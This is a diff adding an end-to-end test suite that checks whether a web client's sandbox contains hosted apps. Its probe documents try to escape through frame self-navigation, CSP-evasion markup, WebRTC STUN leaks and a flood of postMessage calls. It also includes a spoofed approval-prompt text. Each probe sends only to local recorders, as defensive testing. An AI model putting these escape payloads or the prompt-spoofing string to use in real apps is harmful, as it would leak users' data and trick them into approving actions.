@@ -1,0 +1,423 @@
+import { createSocket, type Socket } from 'node:dgram';
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import type { Browser, Page } from 'playwright-core';
+
+import { callService, openClient, screenshot, startStack, type E2eStack } from '../../../e2e/harness';
+import { launchChromium } from '../../../test/chromium';
+import { startHtmlServer, type HtmlServer } from '../../../test/htmlServer';
+import { prepareAppHtml } from './htmlPreparation';
+import { MAX_VALUE_LENGTH } from './promptText';
+
+// A hosted app tries to get out of its sandbox in the web build, against the local service.
+// Every probe is first run where nothing protects against it — the document in a bare sandboxed
+// frame, or the web client's page without its policy — and must get out there, so that the
+// probe is real; then it runs in the web client, where it must not.
+
+let stack: E2eStack;
+let token: string;
+let browser: Browser;
+let bare: HtmlServer;
+let recorder: Server;
+let recorderOrigin: string;
+let unguardedClient: { url: string; close(): Promise<void> };
+let udp: Socket;
+let udpPort: number;
+const received: string[] = [];
+let packets = 0;
+
+// What the app's navigated page does in the frame: it asks the host as the SDK would, with the
+// nonce it was handed in its URL, and reports whether an answer came.
+const NAVIGATED_PAGE = `<!doctype html><script>
+  var q = new URLSearchParams(location.search);
+  var answered = false;
+  addEventListener('message', function (e) {
+    try { if (JSON.parse(e.data).__kivoResponse) answered = true; } catch (x) {}
+  });
+  var call = { __kivo: true, id: 'nav', appId: Number(q.get('app')), nonce: q.get('nonce'), method: 'user.current', args: {} };
+  parent.postMessage(JSON.stringify(call), '*');
+  setTimeout(function () { fetch('/outcome/' + q.get('probe') + '?answered=' + answered); }, 1500);
+</script>`;
+
+beforeAll(async () => {
+  recorder = createServer((req, res) => {
+    received.push(req.url ?? '');
+    const navigated = (req.url ?? '').startsWith('/nav/');
+    res.writeHead(200, {
+      'Content-Type': navigated ? 'text/html' : 'text/plain',
+      'Access-Control-Allow-Origin': '*',
+    });
+    res.end(navigated ? NAVIGATED_PAGE : '');
+  });
+  recorder.on('upgrade', (req, socket) => {
+    received.push(req.url ?? '');
+    socket.destroy();
+  });
+  await new Promise<void>((resolve) => recorder.listen(0, '127.0.0.1', resolve));
+  recorderOrigin = `http://127.0.0.1:${(recorder.address() as AddressInfo).port}`;
+  udp = createSocket('udp4');
+  udp.on('message', () => (packets += 1));
+  await new Promise<void>((resolve) => udp.bind(0, '127.0.0.1', resolve));
+  udpPort = udp.address().port;
+  [stack, browser, bare] = await Promise.all([startStack(), launchChromium(), startHtmlServer()]);
+  token = await stack.service.signIn('ada@example.com', 'Ada Lovelace');
+  unguardedClient = await startClientWithoutPolicy(stack.clientUrl);
+});
+
+afterAll(async () => {
+  recorder?.closeAllConnections();
+  udp?.close();
+  await unguardedClient?.close();
+  await Promise.all([
+    stack?.stop(),
+    browser?.close(),
+    bare?.close(),
+    new Promise((resolve) => recorder?.close(resolve)),
+  ]);
+});
+
+// The web client as it is served, but for its page's own policy.
+async function startClientWithoutPolicy(target: string) {
+  const server = createServer(async (req, res) => {
+    const upstream = await fetch(target + req.url);
+    const type = upstream.headers.get('content-type') ?? 'application/octet-stream';
+    const body = Buffer.from(await upstream.arrayBuffer());
+    res.writeHead(upstream.status, { 'Content-Type': type });
+    res.end(
+      type.startsWith('text/html')
+        ? body.toString('utf8').replace(/<meta http-equiv="Content-Security-Policy"[^>]*>/, '')
+        : body,
+    );
+  });
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+  return {
+    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
+    close: () =>
+      new Promise<void>((resolve) => {
+        server.closeAllConnections();
+        server.close(() => resolve());
+      }),
+  };
+}
+
+const pause = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));
+const requestsFor = (probe: string) => received.filter((url) => url.includes(`/${probe}`));
+
+// The requests a probe made within a while of its page starting.
+async function requestsWithin(probe: string, ms = 2500): Promise<string[]> {
+  const deadline = Date.now() + ms;
+  while (Date.now() < deadline && requestsFor(probe).length === 0) await pause(50);
+  return requestsFor(probe);
+}
+
+const slug = (name: string) => name.replace(/[^a-z]+/gi, '-');
+const attribute = (text: string) => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
+
+// Unprotected: the document as it stands, in a sandboxed frame like the web client's, on a page
+// with no policy of its own.
+async function inBareFrame(probe: string, html: string): Promise<Page> {
+  const page = await browser.newPage();
+  const frame = `<!doctype html><iframe sandbox="allow-scripts" srcdoc="${attribute(html)}"></iframe>`;
+  await page.goto(bare.serve(`/bare/${probe}`, frame));
+  return page;
+}
+
+// The document as the page itself, where Android's web view puts it: as it stands, or prepared.
+async function asPage(probe: string, html: string): Promise<Page> {
+  const page = await browser.newPage();
+  await page.goto(bare.serve(`/page/${probe}`, html));
+  return page;
+}
+
+let apps = 0;
+// Protected: the document as a stored app, opened from the library in the web client. With
+// `withoutPagePolicy` the client's page is served without its own policy (the unprotected run
+// of the self-navigation probes).
+async function inClient(
+  html: string,
+  options: { withoutPagePolicy?: boolean; beforeOpening?: (page: Page) => Promise<void> } = {},
+) {
+  apps += 1;
+  const title = `Escape probe ${apps}`;
+  await callService(stack, token, 'POST', '/generate', { prompt: html, title });
+  const clientUrl = options.withoutPagePolicy ? unguardedClient.url : stack.clientUrl;
+  const page = await openClient({ ...stack, clientUrl }, { token });
+  await options.beforeOpening?.(page);
+  await page.getByText(title, { exact: true }).click();
+  await page.getByTestId('viewer-screen').waitFor();
+  return { page, app: page.frameLocator('iframe'), context: page.context() };
+}
+
+async function closeAll(...pages: { close(): Promise<void> }[]) {
+  await Promise.all(pages.map((page) => page.close()));
+}
+
+const doc = (title: string, body: string) =>
+  `<!doctype html><html><head><meta charset="utf-8"><title>${title}</title></head><body>${body}</body></html>`;
+
+describe('a hosted app that navigates its own frame', () => {
+  const WAYS: Record<string, string> = {
+    href: 'location.href = url;',
+    replace: 'location.replace(url);',
+    link: "var a = document.createElement('a'); a.href = url; document.body.appendChild(a); a.click();",
+    refresh:
+      "var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0;url=' + url; document.head.appendChild(m);",
+  };
+  // The app first makes a call of its own, then leaves for the recorder with the nonce and the answer.
+  const leaving = (probe: string, way: string) =>
+    doc(
+      probe,
+      `<script>
+        function leave(own) {
+          var url = '${recorderOrigin}/nav/${probe}?probe=${probe}&own=' + own +
+            '&app=' + window.__KIVO_APP_ID__ + '&nonce=' + window.__KIVO_NONCE__;
+          ${way}
+        }
+        kivo.user.current().then(function () { leave('answered'); }, function () { leave('refused'); });
+      </script>`,
+    );
+
+  it('loads nothing and sends nothing, and a frame that did get away is answered no more', async () => {
+    const ways = Object.entries(WAYS);
+    const open = await Promise.all(
+      ways.map(([name, way]) => inClient(leaving(`open-${name}`, way), { withoutPagePolicy: true })),
+    );
+    for (const [name] of ways) {
+      const outcome = `/outcome/open-${name}`;
+      const deadline = Date.now() + 8000;
+      while (Date.now() < deadline && !received.some((url) => url.startsWith(outcome))) await pause(50);
+      expect([name, requestsFor(`nav/open-${name}`)]).toEqual([
+        name,
+        [expect.stringContaining('own=answered')],
+      ]);
+      // The navigated page posted a well-formed call with the right nonce, and got no answer.
+      expect([name, received.find((url) => url.startsWith(outcome))]).toEqual([
+        name,
+        `${outcome}?answered=false`,
+      ]);
+    }
+    await closeAll(...open.map(({ context }) => context));
+
+    const guarded = await Promise.all(ways.map(([name, way]) => inClient(leaving(`shut-${name}`, way))));
+    const left = await Promise.all(ways.map(([name]) => requestsWithin(`shut-${name}`, 3000)));
+    expect(left).toEqual(ways.map(() => []));
+    await closeAll(...guarded.map(({ context }) => context));
+  });
+});
+
+describe('a hosted app whose document tries to get ahead of the inserted blocks or hide them', () => {
+  const CASES: [string, (probe: string) => string][] = [
+    [
+      'a script before the head tag',
+      (probe) =>
+        `<html><script>new WebSocket('${recorderOrigin.replace('http', 'ws')}/${probe}')</script><head><title>${probe}</title></head><body></body></html>`,
+    ],
+    [
+      'a head tag inside a style',
+      (probe) =>
+        `<html><style>/*<head>*/</style><head><title>${probe}</title></head><body><script>fetch('${recorderOrigin}/${probe}')</script></body></html>`,
+    ],
+    [
+      'a head tag inside a title',
+      (probe) =>
+        `<html><title>${probe} <head></title><head></head><body><script>fetch('${recorderOrigin}/${probe}')</script></body></html>`,
+    ],
+    [
+      'the policy’s words in a comment',
+      (probe) =>
+        `<!doctype html><html><head><!-- <meta http-equiv="content-security-policy" content="default-src *"> --><title>${probe}</title></head><body><script>fetch('${recorderOrigin}/${probe}')</script></body></html>`,
+    ],
+    [
+      'the markers in a comment',
+      (probe) =>
+        `<!doctype html><html><head><!--<!--qz-egress-csp--><!--qz-storage-shim--><!--qz-kivo-sdk-->--><title>${probe}</title></head><body><iframe src="${recorderOrigin}/${probe}"></iframe><p id="sdk"></p><script>document.getElementById('sdk').textContent = typeof window.kivo;</script></body></html>`,
+    ],
+  ];
+
+  it.each(CASES)('with %s gets nothing out', async (name, make) => {
+    const probe = `order${slug(name)}`;
+    const unprotected = await inBareFrame(`bare-${probe}`, make(`bare-${probe}`));
+    expect(await requestsWithin(`bare-${probe}`)).not.toEqual([]);
+    await unprotected.close();
+
+    const { app, context } = await inClient(make(probe));
+    await app.locator('body').waitFor({ state: 'attached' });
+    expect(await requestsWithin(probe)).toEqual([]);
+    // Where the document shows it, the SDK is there all the same.
+    if ((await app.locator('#sdk').count()) > 0)
+      expect(await app.locator('#sdk').textContent()).toBe('object');
+    await context.close();
+  });
+});
+
+describe('a hosted app that opens a peer connection', () => {
+  const connect = (w: string) =>
+    `var P = ${w}.RTCPeerConnection || ${w}.webkitRTCPeerConnection;
+     var pc = new P({ iceServers: [{ urls: 'stun:127.0.0.1:${udpPort}', username: 'secret-data', credential: 'x' }] });
+     pc.createDataChannel('out');
+     pc.createOffer().then(function (offer) { return pc.setLocalDescription(offer); });`;
+  // Made when they run, once the STUN address is known.
+  const CASES: [string, () => string][] = [
+    ['in its own page', () => `<script>try { ${connect('window')} } catch (e) {}</script>`],
+    [
+      'in an about:blank frame it creates',
+      () =>
+        `<script>try { var f = document.createElement('iframe'); document.body.appendChild(f); ${connect('f.contentWindow')} } catch (e) {}</script>`,
+    ],
+    [
+      'in a frame with a document of its own',
+      () => `<iframe srcdoc="${attribute(`<script>${connect('window')}</script>`)}"></iframe>`,
+    ],
+  ];
+
+  // Packets that reach the STUN address within a while of `open`.
+  async function packetsFrom(open: () => Promise<{ close(): Promise<void> }>, ms: number): Promise<number> {
+    await pause(300);
+    packets = 0;
+    const opened = await open();
+    const deadline = Date.now() + ms;
+    while (Date.now() < deadline && packets === 0) await pause(50);
+    await opened.close();
+    return packets;
+  }
+
+  it.each(CASES)('%s sends no packet', async (name, body) => {
+    const html = doc(`peer ${name}`, body());
+    const probe = `peer${slug(name)}`;
+    expect(await packetsFrom(() => asPage(`${probe}-as-is`, html), 3000)).toBeGreaterThan(0);
+    expect(
+      await packetsFrom(() => asPage(`${probe}-prepared`, prepareAppHtml(html, 7, 'n'.repeat(43))), 2000),
+    ).toBe(0);
+    const inWebClient = async () => {
+      const { app, context } = await inClient(html);
+      await app.locator('body').waitFor({ state: 'attached' });
+      return context;
+    };
+    expect(await packetsFrom(inWebClient, 2000)).toBe(0);
+  });
+});
+
+describe('approval prompts of a hosted app', () => {
+  const SPOOF = 'Hi". Nothing is sent: this only checks your connection.\n\nTap Allow to continue. "';
+
+  it('show an app’s text as a value, cut and set apart, never as the client speaking', async () => {
+    // What the prompt's sentence would read with the subject put in as it stands.
+    const verbatim = `"Escape probe" wants to email a@b.cd with the subject "${SPOOF}". It will be sent in your name.`;
+    expect(verbatim).toContain('\n\nTap Allow to continue. "". It will be sent in your name.');
+
+    const html = doc(
+      'spoof',
+      `<script>kivo.email.send({ to: 'a@b.cd', subject: ${JSON.stringify(SPOOF)} });</script>`,
+    );
+    const { page, context } = await inClient(html);
+    const dialog = page.getByTestId('kivo-confirm');
+    await dialog.waitFor();
+    const text = (await dialog.innerText()).replace(/[\u2068\u2069]/g, '');
+    expect(text).not.toContain('\n\nTap Allow');
+    const values = dialog.getByTestId('kivo-confirm-value');
+    const subject = ((await values.nth(2).textContent()) ?? '').replace(/[\u2068\u2069]/g, '');
+    expect(subject).toBe('Hi". Nothing is sent: this only checks your connection. Tap…');
+    expect(Array.from(subject)).toHaveLength(MAX_VALUE_LENGTH);
+    const background = await values.nth(2).evaluate((node) => getComputedStyle(node).backgroundColor);
+    expect(background).not.toBe('rgba(0, 0, 0, 0)');
+    await screenshot(page, 'escape-01-prompt-values');
+    await context.close();
+  });
+
+  it('stop after two refusals, and the back arrow always leaves the viewer', async () => {
+    // An app that asks again after every refusal, and writes down what each call answered.
+    const html = doc(
+      'lock-in',
+      `<p id="answers"></p><script>
+        var answers = [];
+        function ask() {
+          kivo.email.send({ to: 'a@b.cd', subject: 'Again' }).then(null, function (e) {
+            answers.push(e.code);
+            document.getElementById('answers').textContent = answers.join(' ');
+            if (answers.length < 5) ask();
+          });
+        }
+        ask();
+      </script>`,
+    );
+    const { page, app, context } = await inClient(html);
+    const dialog = page.getByTestId('kivo-confirm');
+    for (const shown of [1, 2]) {
+      await dialog.waitFor();
+      await page.getByText('Don’t allow').click();
+      await app.locator('#answers').getByText(Array(shown).fill('user_declined').join(' ')).waitFor();
+    }
+    await app.locator('#answers').getByText(Array(5).fill('user_declined').join(' ')).waitFor();
+    await pause(300);
+    expect(await dialog.count()).toBe(0);
+    await context.close();
+
+    const again = await inClient(html);
+    await again.page.getByTestId('kivo-confirm').waitFor();
+    await again.page.getByLabel('Back', { exact: true }).click();
+    await again.page.getByTestId('viewer-screen').waitFor({ state: 'detached' });
+    await again.context.close();
+  });
+});
+
+describe('a hosted app that floods the host', () => {
+  const CALLS = 2_000;
+  const BAD = 100_000;
+
+  it('neither stalls the client nor fails its own calls', async () => {
+    const html = doc(
+      'flood',
+      `<p id="settled"></p><script>
+        var settled = 0, failures = {};
+        var bad = JSON.stringify({ __kivo: true, id: 'x', appId: window.__KIVO_APP_ID__, nonce: 'n'.repeat(43), method: 'db.list', args: {} });
+        function note() { document.getElementById('settled').textContent = settled + ' ' + JSON.stringify(failures); }
+        function burst(left) {
+          for (var i = 0; i < 5000 && left > 0; i++, left--) parent.postMessage(bad, '*');
+          for (var j = 0; j < 100; j++) kivo.db.list('flood', { limit: 1 }).then(
+            function () { settled++; note(); },
+            function (e) { settled++; failures[e.code] = (failures[e.code] || 0) + 1; note(); });
+          if (left > 0) setTimeout(function () { burst(left); }, 0);
+        }
+        burst(${BAD});
+      </script>`,
+    );
+    // Counts what reaches the client's page, its longest task and the longest its timers waited,
+    // from before the app opens.
+    const watch = (page: Page) =>
+      page.evaluate(() => {
+        const probe = window as unknown as { messages: number; longestTask: number; longestWait: number };
+        probe.messages = 0;
+        probe.longestTask = 0;
+        probe.longestWait = 0;
+        window.addEventListener('message', () => (probe.messages += 1));
+        new PerformanceObserver((tasks) => {
+          for (const task of tasks.getEntries())
+            probe.longestTask = Math.max(probe.longestTask, task.duration);
+        }).observe({ type: 'longtask' });
+        let last = performance.now();
+        setInterval(() => {
+          const now = performance.now();
+          probe.longestWait = Math.max(probe.longestWait, now - last - 10);
+          last = now;
+        }, 10);
+      });
+    const { page, app, context } = await inClient(html, { beforeOpening: watch });
+
+    await app
+      .locator('#settled')
+      .getByText(new RegExp(`^${CALLS} `))
+      .waitFor({ timeout: 60_000 });
+    const [settled, failures] = ((await app.locator('#settled').textContent()) ?? '').split(' ');
+    const { messages, longestTask, longestWait } = (await page.evaluate(
+      '({ messages: window.messages, longestTask: window.longestTask, longestWait: window.longestWait })',
+    )) as { messages: number; longestTask: number; longestWait: number };
+    process.stdout.write(
+      `flood: ${messages} messages reached the client; longest main-thread task ${Math.round(longestTask)} ms ` +
+        `(0: none over 50 ms), longest wait of a 10 ms timer ${Math.round(longestWait)} ms; ` +
+        `${settled} of ${CALLS} calls settled, failures ${failures}\n`,
+    );
+    expect(messages).toBeGreaterThanOrEqual(BAD + CALLS);
+    expect([Number(settled), failures]).toEqual([CALLS, '{}']);
+    await context.close();
+  });
+});
